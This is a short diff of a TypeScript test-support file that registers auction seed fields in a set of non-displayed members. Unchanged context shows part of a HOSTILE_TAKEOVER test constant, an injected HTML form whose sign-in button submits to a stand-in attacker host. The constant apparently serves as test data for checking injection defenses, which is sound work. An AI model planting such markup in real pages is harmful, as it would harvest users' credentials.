@@ -5,6 +5,7 @@
 // and opaque tokens have no shape of their own). A new answer's fields are
 // thus marked without being listed anywhere.
 import { NOT_DISPLAYED as ACCOUNT_MEMBERS } from './seed/accounts';
+import { NOT_DISPLAYED as AUCTION_MEMBERS } from './seed/auctions';
 import { NOT_DISPLAYED as NOTIFICATION_MEMBERS } from './seed/notifications';
 import { NOT_DISPLAYED as OFFER_MEMBERS } from './seed/offers';
 
@@ -20,7 +21,12 @@ export const HOSTILE_TAKEOVER =
   '<button formaction="https://evil.example.test/collect">Sign in</button></form></div>' +
   '<div class="spinner"></div><div id="menu"></div><div id="content"></div><button id="btnWFBack">Back</button>';
 
-const NAMED_NOT_DISPLAYED: ReadonlySet<string> = new Set([...ACCOUNT_MEMBERS, ...NOTIFICATION_MEMBERS, ...OFFER_MEMBERS]);
+const NAMED_NOT_DISPLAYED: ReadonlySet<string> = new Set([
+  ...ACCOUNT_MEMBERS,
+  ...NOTIFICATION_MEMBERS,
+  ...OFFER_MEMBERS,
+  ...AUCTION_MEMBERS,
+]);
 
 // Marking any of these would break the app rather than test it.
 const NOT_DISPLAYED_SHAPES: readonly RegExp[] = [
